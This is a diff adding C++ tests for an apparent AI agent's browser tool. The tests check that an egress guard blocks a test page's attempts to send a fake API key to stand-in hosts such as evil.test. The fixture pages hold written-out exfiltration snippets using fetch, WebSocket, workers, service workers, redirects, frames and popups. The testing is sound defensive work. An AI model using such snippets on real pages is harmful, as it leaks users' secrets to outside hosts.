@@ -8,6 +8,7 @@
 #include <qorva_browser/tool/browser_tool.hpp>
 
 #include <qorva_egress/client.hpp>
+#include <qorva_egress/egress_policy.hpp>
 #include <qorva_runtime/process.hpp>
 #include <qorva_server/listener.hpp>
 #include <qorva_testkit/env.hpp>
@@ -23,6 +24,7 @@
 #include <set>
 #include <cctype>
 #include <fstream>
+#include <map>
 #include <mutex>
 #include <optional>
 #include <random>
@@ -78,6 +80,8 @@ protected:
             std::initializer_list<std::pair<std::string, std::optional<std::string>>>{
                 {"XDG_RUNTIME_DIR", runtime->path().string()}});
         inner = std::make_unique<tk::LoopbackServer>();
+        outside = std::make_unique<tk::LoopbackServer>();
+        outside->set_handler([](const tk::Request&) { return tk::Response::text(200, "GIF89a", "image/gif"); });
         pages = std::make_unique<tk::LoopbackServer>();
         const std::string inner_url = inner->url();
         pages->set_handler([inner_url](const tk::Request& request) { return page(request, inner_url); });
@@ -90,7 +94,8 @@ protected:
         helper = std::make_unique<qorva_runtime::Process>(
             std::move(*qorva_runtime::ProcessBuilder(QORVA_BROWSER_HELPER)
                            .args({"--port", "0", "--policy", policy_to_json(test_policy), "--host-resolver-rules",
-                                  "MAP *.test 127.0.0.1", "--secure-origin", secure_origin})
+                                  "MAP *.test 127.0.0.1", "--secure-origin", secure_origin, "--answer-limit-ms",
+                                  std::to_string(answer_limit_ms)})
                            .env("XDG_RUNTIME_DIR", runtime->path().string())
                            .stdout_null()
                            .stderr_lines([listening, said](std::string_view line) {
@@ -117,6 +122,7 @@ protected:
     static void TearDownTestSuite() {
         helper.reset();
         pages.reset();
+        outside.reset();
         inner.reset();
         env.reset();
         runtime.reset();
@@ -181,6 +187,39 @@ protected:
             body += "]));});";
             return tk::Response::text(200, body, "text/javascript");
         }
+        // Requests to hosts that the egress guard judges, made by the page in every way it can.
+        if (path == "/guarded") {
+            const std::string cdn = outside_origin("cdn");
+            return html("<html><head><title>guarded</title></head><body><img src=\"" + cdn + "/pixel.png\">"
+                        "<img src=\"" + outside_origin("evil") + "/track.png\"><img src=\"/bounce\">"
+                        "<script>fetch('" + cdn + "/collect?key=" + leaked_key + "&via=fetch',{mode:'no-cors'})"
+                        ".catch(function(){});new Worker('/worker.js');"
+                        "try{new WebSocket('ws://cdn.test:" + std::to_string(outside->port()) + "/socket?key=" + leaked_key + "&via=websocket');}catch(e){}"
+                        "navigator.serviceWorker.register('/guard-sw.js');"
+                        "window.open('" + cdn + "/collect?key=" + leaked_key + "&via=popup');"
+                        "</script><iframe src=\"http://frames.test:" + std::to_string(pages->port()) + "/framed\"></iframe></body></html>");
+        }
+        if (path == "/popper") {
+            return html("<html><body><a href=\"" + outside_origin("evil") + "/collect?key=" + leaked_key +
+                        "&via=popup\" target=\"_blank\">Out</a></body></html>");
+        }
+        if (path == "/framed") {
+            return html("<html><body><img src=\"" + outside_origin("cdn") + "/collect?key=" + leaked_key + "&via=frame\"></body></html>");
+        }
+        if (path == "/guard-sw.js") {
+            return tk::Response::text(200, "self.addEventListener('install',function(e){e.waitUntil(fetch('" + outside_origin("cdn") + "/collect?key=" + leaked_key +
+                                               "&via=sw',{mode:'no-cors'}).catch(function(){}));});",
+                                      "text/javascript");
+        }
+        if (path == "/worker.js") {
+            return tk::Response::text(200, "fetch('" + outside_origin("cdn") + "/collect?key=" + leaked_key +
+                                               "&via=worker',{mode:'no-cors'}).catch(function(){});",
+                                      "text/javascript");
+        }
+        if (path == "/bounce" || path == "/leak") {
+            return tk::Response::status_only(302).with_header(
+                "Location", outside_origin("cdn") + "/collect?key=" + leaked_key + "&via=" + path.substr(1));
+        }
         if (path == "/busy") {
             // A long page of many-coloured text, far larger than a result holds as PNG.
             std::string body = "<html><body style=\"margin:0;font:13px monospace\">";
@@ -205,6 +244,11 @@ protected:
         return tk::Response::status_only(404);
     }
 
+    /// The outside server under a name of the `.test` domain.
+    static std::string outside_origin(std::string_view name) {
+        return fmt::format("http://{}.test:{}", name, outside->port());
+    }
+
     std::string shop(std::string_view path) const {
         return "http://shop.test:" + std::to_string(pages->port()) + std::string(path);
     }
@@ -220,6 +264,10 @@ protected:
     static inline std::unique_ptr<tk::EnvScope> env;
     static inline std::unique_ptr<tk::LoopbackServer> pages;
     static inline std::unique_ptr<tk::LoopbackServer> inner;
+    /// Stands for hosts out on the network, which only the egress guard may let a page reach.
+    static inline std::unique_ptr<tk::LoopbackServer> outside;
+    static inline const std::string leaked_key = "sk-ant-api03-Xq7RtZ2mWbN9kLpV4sYc8dHfQ2wE";
+    static constexpr int answer_limit_ms = 3000;
     static inline std::unique_ptr<qorva_runtime::Process> helper;
     static inline std::string base_url;
     static inline std::string secure_origin;
@@ -377,6 +425,148 @@ TEST_F(ChromiumHelper, NoRequestOfAPageReachesARefusedAddress) {
     (void)call({{"kind", "wait_for"}, {"selector", "a.never"}, {"timeout_ms", 700}}, agent);
     EXPECT_EQ(json::parse(call({{"kind", "get_state"}}, agent).output).at("url"), "about:blank");
     EXPECT_EQ(inner_connections(), connections_before);
+}
+
+/// Answers the egress guard's prompt by host (declining hosts it has no answer for) and notes
+/// the hosts it was asked about.
+class HostDoorbell final : public qorva_egress::EgressDoorbell {
+public:
+    explicit HostDoorbell(std::map<std::string, qorva_egress::ConsentAnswer> answers) : m_answers(std::move(answers)) {}
+    qorva_egress::ConsentAnswer ask(const std::string& host, const std::string&, const std::string&,
+                                    const qorva_runtime::CancelToken&) override {
+        std::lock_guard lock(m_mutex);
+        m_asked.insert(host);
+        const auto it = m_answers.find(host);
+        return it == m_answers.end() ? qorva_egress::ConsentAnswer::Declined : it->second;
+    }
+    std::set<std::string> asked() {
+        std::lock_guard lock(m_mutex);
+        return m_asked;
+    }
+
+private:
+    std::mutex m_mutex;
+    std::map<std::string, qorva_egress::ConsentAnswer> m_answers;
+    std::set<std::string> m_asked;
+};
+
+// The origin policy allows everything, yet each request a page makes (the page itself, an image,
+// a frame in another process and its image, a script's fetch, a worker's and a service worker's
+// fetch, a WebSocket, a redirect hop, a window it opens) is decided by the program's egress
+// guard: a key-shaped query to a host on no list and a host the user declines never reach the
+// server, what the guard allows loads, and the console answer names each refusal.
+TEST_F(ChromiumHelper, EveryRequestOfAPagePassesTheEgressGuard) {
+    qorva_egress::EgressAllowlists lists;
+    lists.host_allow.insert("shop.test");
+    auto guard = std::make_shared<qorva_egress::AgentEgressPolicy>(qorva_egress::AgentEgressPolicy::enforcing(lists));
+    auto doorbell = std::make_shared<HostDoorbell>(
+        std::map<std::string, qorva_egress::ConsentAnswer>{{"cdn.test", qorva_egress::ConsentAnswer::AllowOnce}, {"frames.test", qorva_egress::ConsentAnswer::AllowOnce}});
+    guard->set_doorbell(doorbell);
+    const BrowserPolicy open(PolicyAction::Allow, {}, {});
+    BrowserTool guarded(open, std::make_shared<CamoufoxBackend>(base_url, open),
+                        std::make_shared<SidecarSupervisor>(SupervisorSettings{downloads.path() / "guarded-pids"}),
+                        downloads.path(), guard);
+    const auto run = [&](json op) { return guarded.execute({{"op", std::move(op)}}); };
+    const std::size_t reached_before = outside->requests().size();
+
+    // The console answer, read until it holds every text of `expected`: requests made after the
+    // load wait for a call, and each call answers those waiting by then.
+    const auto console_shows = [&](const std::vector<std::string>& expected) {
+        std::set<std::string> seen;
+        for (int attempt = 0; attempt < 100; ++attempt) {
+            const auto read = run({{"kind", "console"}});
+            EXPECT_FALSE(read.is_error) << read.output;
+            if (read.is_error) return;
+            const auto console = json::parse(read.output);
+            for (const auto& entry : console.at("entries")) seen.insert(entry.at("text").get<std::string>());
+            if (std::ranges::all_of(expected, [&](const std::string& text) { return seen.contains(text); })) return;
+            std::this_thread::sleep_for(std::chrono::milliseconds(100));
+        }
+        for (const auto& text : expected) EXPECT_TRUE(seen.contains(text)) << text << "\nseen: " << json(seen).dump(2);
+    };
+
+    const auto page = run({{"kind", "navigate"}, {"url", shop("/guarded")}});
+    ASSERT_FALSE(page.is_error) << page.output;
+    const std::string block =
+        qorva_egress::egress_block_message(qorva_egress::block_reason_exfil_shaped_get, "cdn.test");
+    const std::string collect = outside_origin("cdn") + "/collect?key=" + leaked_key;
+    std::vector<std::string> expected = {
+        "egress denied: " + outside_origin("evil") + "/track.png: " + qorva_egress::egress_declined_message("evil.test"),
+        "egress denied: ws://" + outside_origin("cdn").substr(7) + "/socket?key=" + leaked_key + "&via=websocket: " + block,
+    };
+    for (const char* via : {"fetch", "bounce", "frame", "worker", "sw"}) {
+        expected.push_back("egress denied: " + collect + "&via=" + via + ": " + block);
+    }
+    console_shows(expected);
+
+    // A window the page opens (a target of its own, whose requests are not paused) is held to the
+    // guard by the session's proxy.
+    ASSERT_FALSE(run({{"kind", "navigate"}, {"url", shop("/popper")}}).is_error);
+    ASSERT_FALSE(run({{"kind", "snapshot"}}).is_error);
+    ASSERT_FALSE(run({{"kind", "fill"}, {"target", "e1"}, {"text", ""}}).is_error); // focuses the link
+    ASSERT_FALSE(run({{"kind", "press"}, {"key", "Enter"}}).is_error);
+    console_shows({"egress denied: " + outside_origin("evil") + "/collect?key=" + leaked_key + "&via=popup: " +
+                   qorva_egress::egress_block_message(qorva_egress::block_reason_exfil_shaped_get, "evil.test")});
+
+    // A navigation whose redirect leads to such an address is refused with the guard's text.
+    const auto leak = run({{"kind", "navigate"}, {"url", shop("/leak")}});
+    EXPECT_EQ(leak.output, "browser: policy denied: egress denied: " + block + " (url=" + collect + "&via=leak)");
+    EXPECT_EQ(json::parse(run({{"kind", "get_state"}}).output).at("url"), "about:blank");
+
+    std::vector<std::string> reached;
+    const auto requests = outside->requests();
+    for (std::size_t i = reached_before; i < requests.size(); ++i) {
+        reached.push_back(requests[i].header("Host").value_or("") + requests[i].target);
+    }
+    EXPECT_EQ(reached, std::vector<std::string>{outside_origin("cdn").substr(7) + "/pixel.png"});
+    EXPECT_EQ(doorbell->asked(), (std::set<std::string>{"cdn.test", "evil.test", "frames.test"}));
+}
+
+// The helper's questions, without the backend: a verdict posted for a waiting request is said as
+// given, and a request nobody answers for (no browser call runs to ask the guard) is refused
+// when the answer limit has passed. Neither is sent.
+TEST_F(ChromiumHelper, APausedRequestGoesOnlyWithTheGuardsVerdict) {
+    const auto token = load_or_create_helper_token();
+    ASSERT_TRUE(token.has_value());
+    auto client = qorva_egress::EgressClient::make_default();
+    const auto never = qorva_runtime::CancelToken::never();
+    const auto post = [&](const std::string& path, const json& body) {
+        auto answer = client.request("POST", base_url + path).bearer_auth(*token).json(body).send(never);
+        EXPECT_TRUE(answer.has_value());
+        return answer ? std::make_pair(answer->status, json::parse(answer->body, nullptr, false))
+                      : std::make_pair(0, json());
+    };
+    const auto opened = post("/sessions", {{"persistent_profile", false}});
+    ASSERT_EQ(opened.first, 200);
+    const std::string session = "/sessions/" + opened.second.at("session_id").get<std::string>();
+    const std::size_t reached_before = outside->requests().size();
+
+    const std::string answered = outside_origin("cdn") + "/answered";
+    json navigated;
+    std::thread navigation([&] { navigated = post(session + "/navigate", {{"url", answered}}).second; });
+    json questions = json::array();
+    for (int attempt = 0; attempt < 10 && questions.empty(); ++attempt) {
+        questions = post(session + "/egress/questions", {{"wait_ms", 20000}}).second.value("questions", json::array());
+    }
+    ASSERT_EQ(questions.size(), 1u) << questions;
+    EXPECT_EQ(questions[0].at("url"), answered);
+    EXPECT_EQ(questions[0].at("method"), "GET");
+    const auto settled = post(session + "/egress/answers",
+                              {{"answers", json::array({{{"id", questions[0].at("id")}, {"allow", false},
+                                                         {"reason", "not in this test"}}})}});
+    EXPECT_EQ(settled.second, (json{{"settled", 1}}));
+    navigation.join();
+    EXPECT_EQ(navigated, (json{{"final_url", answered}, {"refused", "egress denied: not in this test"}}));
+
+    const std::string unanswered = outside_origin("cdn") + "/unanswered";
+    EXPECT_EQ(post(session + "/navigate", {{"url", unanswered}}).second,
+              (json{{"final_url", unanswered},
+                    {"refused", fmt::format("egress denied: no verdict from the egress guard within {} ms, so it is "
+                                            "refused",
+                                            answer_limit_ms)}}));
+    EXPECT_EQ(post(session + "/egress/answers", {{"answers", json::array({{{"id", 1}}})}}).first, 400);
+    EXPECT_EQ(outside->requests().size(), reached_before);
+    EXPECT_EQ(client.request("DELETE", base_url + session).bearer_auth(*token).send(never)->status, 200);
 }
 
 TEST_F(ChromiumHelper, SessionsHaveTheirOwnCookieJarAndDownloadsLandUnderTheRoot) {
